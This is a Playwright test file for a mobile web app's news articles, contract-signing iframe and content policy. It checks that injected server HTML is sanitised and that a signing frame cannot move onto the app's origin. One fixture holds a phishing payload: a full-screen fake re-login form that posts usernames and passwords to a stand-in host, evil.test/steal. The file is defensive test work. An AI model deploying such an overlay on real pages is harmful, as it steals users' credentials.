import { readFileSync } from 'node:fs'
import type { Page } from '@playwright/test'
import {
  test,
  expect,
  at,
  frameStorageReads,
  openApp,
  openScreen,
  policyViolations,
  postLogIn,
  settled,
  shown,
  shot,
} from './fixtures'

const NEWS_DETAIL = '/basefileapp/getMarketQuotationById.action'
const ARTICLE = 'pagesC/myNews/consultDetail'
const AGREEMENT = 'pagesC/my/borrow/borrowProtocal'

/** The reply to the article `id` as the stand-in gives it, its HTML replaced by `html` (a server gone bad). */
async function serveArticleHtml(page: Page, html: string) {
  await page.route(
    (u) => u.pathname === NEWS_DETAIL,
    async (route) => {
      const res = await route.fetch()
      const body = JSON.stringify(await res.json()).replace(
        /"CONTENT":"(?:[^"\\]|\\.)*"/g,
        () => `"CONTENT":${JSON.stringify(html)}`,
      )
      await route.fulfill({ response: res, body })
    },
  )
}

test.describe('server text', () => {
  test('a fixed-position log-in form in an article shows as the article text only; the bar stays tappable', async ({
    page,
    standin,
  }) => {
    await serveArticleHtml(
      page,
      '<p>本周行情平稳。</p>' +
        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
        '<form action="https://evil.test/steal" method="post"><p>登录已失效，请重新登录</p>' +
        '<input name="user"><input type="password" name="pwd"><button formaction="https://evil.test/">登录</button>' +
        '</form></div>' +
        '<p style="position:sticky;top:0">预计下周维持震荡。</p>' +
        '<a href="https://example.com/a" action="https://evil.test/">原文</a>' +
        '<div style="position:relative;top:-2000px;height:3000px;background:#f00">下移</div>',
    )
    await openApp(page, standin.url)
    await openScreen(page, '/pagesC/myNews/consultDetail?id=N255-01')
    const body = shown(page).locator('.article__body')
    await expect(body).toContainText('本周行情平稳。')
    await expect(body).not.toContainText('登录已失效')
    await expect(body).toHaveText(/^本周行情平稳。\s*预计下周维持震荡。\s*原文\s*下移$/)
    await expect(body.locator('form, input, button, [action], [formaction]')).toHaveCount(0)
    await expect(body.locator('[style*="position"]')).toHaveCount(1)
    await expect(body.locator('a')).toHaveAttribute('href', 'https://example.com/a')
    await shot(page, 'policy-article-form')

    // what the text draws stays in its box: the bar is on top where a tap lands, and back works
    await expect(body).toHaveCSS('contain', 'layout paint')
    await settled(page)
    const back = shown(page).locator('.van-nav-bar__left')
    const box = (await back.boundingBox())!
    const hit = await page.evaluate(
      ([x, y]) => {
        const el = document.elementFromPoint(x, y)
        return el?.closest('.van-nav-bar') ? true : el?.outerHTML.slice(0, 200)
      },
      [box.x + box.width / 2, box.y + box.height / 2],
    )
    expect(hit).toBe(true)
    await back.click()
    await expect(shown(page)).not.toHaveAttribute('data-route', ARTICLE)
  })

  test('tables and pictures in an article still show', async ({ page, standin }) => {
    await serveArticleHtml(
      page,
      '<p>报价如下：</p><table border="1" style="width:900px"><tbody><tr><td>山东</td><td>15.20</td></tr>' +
        '</tbody></table><p><img src="/static/demo/news-1.svg" alt="行情图"></p>',
    )
    await openApp(page, standin.url)
    await openScreen(page, '/pagesC/myNews/consultDetail?id=N255-01')
    const body = shown(page).locator('.article__body')
    await expect(body.locator('td').first()).toHaveText('山东')
    await expect(body.locator('td').nth(1)).toBeVisible()
    const picture = body.locator('img[alt="行情图"]')
    await expect(picture).toBeVisible()
    await expect.poll(() => picture.evaluate((i) => (i as HTMLImageElement).naturalWidth)).toBeGreaterThan(0)
  })
})

test.describe('the signing web view', () => {
  test("a signing page that moves its frame onto the app's origin is blanked before anything reads storage", async ({
    page,
    standin,
  }) => {
    const violations = await policyViolations(page)
    await openApp(page, standin.url)
    // from here on (the log-in the test seeds reads the tab's storage in every frame before)
    const reads = await frameStorageReads(page)
    await page.evaluate(() => window.navtor!.push('/pagesC/my/borrow/borrowDetail', { editable: true }))
    await at(page, 'pagesC/my/borrow/borrowDetail')
    await shown(page).getByRole('button', { name: '提交' }).click()
    await expect(shown(page)).toHaveAttribute('data-route', AGREEMENT)
    const frame = shown(page).locator('iframe')
    await expect(frame).toHaveAttribute('sandbox', /allow-same-origin/)
    await expect(page.frameLocator('iframe').getByRole('button', { name: '签署' })).toBeVisible()
    const signing = page.frames().find((f) => f.url().includes('/contract-sign/page'))!
    expect(new URL(signing.url()).origin).toBe(standin.url.replace('127.0.0.1', 'localhost'))

    // the signing page takes its frame to a page of the app's origin
    const target = standin.url + '/static/learning.html'
    await signing.evaluate((u) => location.assign(u), target)
    const dialog = page.locator('.van-dialog')
    await expect(dialog).toContainText('签署地址无效')
    await expect(frame).toHaveAttribute('src', 'about:blank')
    await expect(frame).toHaveAttribute('sandbox', '')
    expect(page.frames().map((f) => f.url())).not.toContain(target)
    expect(reads).toEqual([])
    await shot(page, 'policy-sign-moved')
    await dialog.getByRole('button', { name: '确定' }).click()
    await expect(shown(page)).toHaveAttribute('data-route', 'pagesC/my/borrow/borrowDetail')
    expect(reads).toEqual([])
    expect(violations).toEqual([])
  })
})

// every screen route of the registry as written there (the tabs are opened from the tab bar, the log-in
// screen without a session)
const ROUTES = [
  ...readFileSync(new URL('../src/pages.ts', import.meta.url), 'utf8').matchAll(/path: '(\/[^']+)'(.*)/g),
]
  .filter((m) => !/tab: true/.test(m[2]))
  .map((m) => m[1])
  .filter((r) => r !== '/pages/login/login')
const TABS = ['工作', '考勤', '我的', '首页']
const PARTS = 4

test.describe('the content policy', () => {
  for (let part = 0; part < PARTS; part++) {
    const routes = ROUTES.filter((_, i) => i % PARTS === part)
    test(`registry routes open without a policy violation (${part + 1}/${PARTS})`, async ({
      page,
      standin,
    }) => {
      test.setTimeout(180_000)
      const violations = await policyViolations(page)
      await openApp(page, standin.url)
      if (part === 0)
        for (const tab of TABS) {
          await shown(page).locator('.tab-bar').getByText(tab, { exact: true }).click()
          await settled(page)
        }
      for (const route of routes) {
        await page.evaluate((r) => window.navtor!.push(r), route)
        await at(page, route.slice(1))
        // back to the tab, so that the stack stays one screen deep
        await page.evaluate(() => window.navtor!.pop())
        await at(page, 'pages/index/index')
      }
      expect(violations).toEqual([])
    })
  }

  test('the log-in screen, the map page and the contract return page work under it', async ({
    page,
    standin,
  }) => {
    const violations = await policyViolations(page)
    await page.goto('/#/pages/login/login')
    await at(page, 'pages/login/login')

    const { token } = await postLogIn(standin.url)
    await page.goto(`/vorn/mapbaidu/index.html?userId=10001&companyid=201&tk=${token}`)
    await page.getByRole('button', { name: '查询分布' }).click()
    await page.locator('#kinds li', { hasText: /^合作客户$/ }).click()
    await expect(page.locator('.leaflet-marker-pane .leaflet-marker-icon')).toHaveCount(3)

    const own = standin.url
    await page.goto(
      `${own}/static/load-contract?callbackUrl=${encodeURIComponent(own + '/static/learning.html')}`,
    )
    await expect(page).toHaveURL(`${own}/static/learning.html`)
    expect(violations).toEqual([])
  })
})
